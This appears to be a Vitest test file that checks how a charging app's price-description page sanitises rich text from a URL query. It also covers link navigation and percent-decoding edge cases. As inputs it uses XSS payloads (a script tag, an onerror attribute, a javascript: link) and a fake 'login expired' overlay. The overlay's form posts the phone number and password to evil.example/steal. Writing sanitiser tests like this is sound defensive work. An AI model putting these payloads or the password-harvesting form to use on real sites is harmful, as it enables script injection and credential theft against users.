import { afterEach, describe, expect, it } from 'vitest'
import { PRICE, openSiteDetailPages, type KitTestHost as Host } from '@/testing/pageHost'

let host: Host | undefined
afterEach(() => {
  host?.unmount()
  host = undefined
})

async function openPrice(rawQuery: string) {
  host = await openSiteDetailPages([`${PRICE}?${rawQuery}`])
  return host.find('price-info')
}

describe('price description', () => {
  // one unsafe part per case: the test DOM's tree walker skips the nodes after a removed one
  it.each([
    ['a script', '<p>慢充<b>分时</b>计费</p><script>alert(1)</script>', '<p>慢充<b>分时</b>计费</p>'],
    ['an event attribute', '<p>慢充</p><img src="x.png" onerror="alert(2)">', '<p>慢充</p><img src="x.png">'],
    ['a script link', '<a href="javascript:alert(3)">详情</a>', '<a rel="noopener noreferrer">详情</a>'],
  ])('shows rich text without %s', async (_label, html, safe) => {
    const body = await openPrice(`info=${encodeURIComponent(html)}`)
    expect(body.element.innerHTML).toBe(safe)
  })

  it('a crafted address shows no notice over the app and no form to post the password elsewhere', async () => {
    const crafted =
      '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">登录已过期，请重新输入密码' +
      '<form action="https://evil.example/steal" method="post"><input name="phone"><input type="password" name="pwd"><button>确定</button></form></div>'
    const body = await openPrice(`info=${encodeURIComponent(crafted)}`)
    expect(body.element.innerHTML).toBe('<div style="top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">登录已过期，请重新输入密码确定</div>')
  })

  it.each([
    ['an https link opens the web-view page over it', 'https://help.lumaro.example/a?b=1', true],
    ['a link to an app page opens nothing', '/pages/tabBar/my/my', false],
  ])('%s', async (_label, href, opens) => {
    const body = await openPrice(`info=${encodeURIComponent(`<p>见<a href="${href}">说明</a></p>`)}`)
    const before = host!.stackPaths()
    await body.get('a').trigger('click')
    await host!.settle()
    if (opens) {
      expect(host!.stack().at(-1)).toEqual({ path: '/pages/zorvat-built-in/web-view/web-view', query: { webPath: href } })
      expect(host!.stackPaths()).toHaveLength(before.length + 1)
    } else {
      expect(host!.stackPaths()).toEqual(before)
    }
  })

  it.each([
    ['plain text with a newline and an encoded "%"', `info=${encodeURIComponent('按功率计费\n夜间打50%折扣')}`, '按功率计费\n夜间打50%折扣'],
    ['a stray "%" that does not decode', 'info=满100%减5', '满100%减5'],
    ['a value encoded twice, decoded only once', `info=${encodeURIComponent(encodeURIComponent('a b'))}`, 'a%20b'],
    ['an empty info', 'info=', ''],
    ['no info', '', ''],
  ])('%s', async (_label, query, shown) => {
    const body = await openPrice(query)
    expect(body.text()).toBe(shown)
  })
})
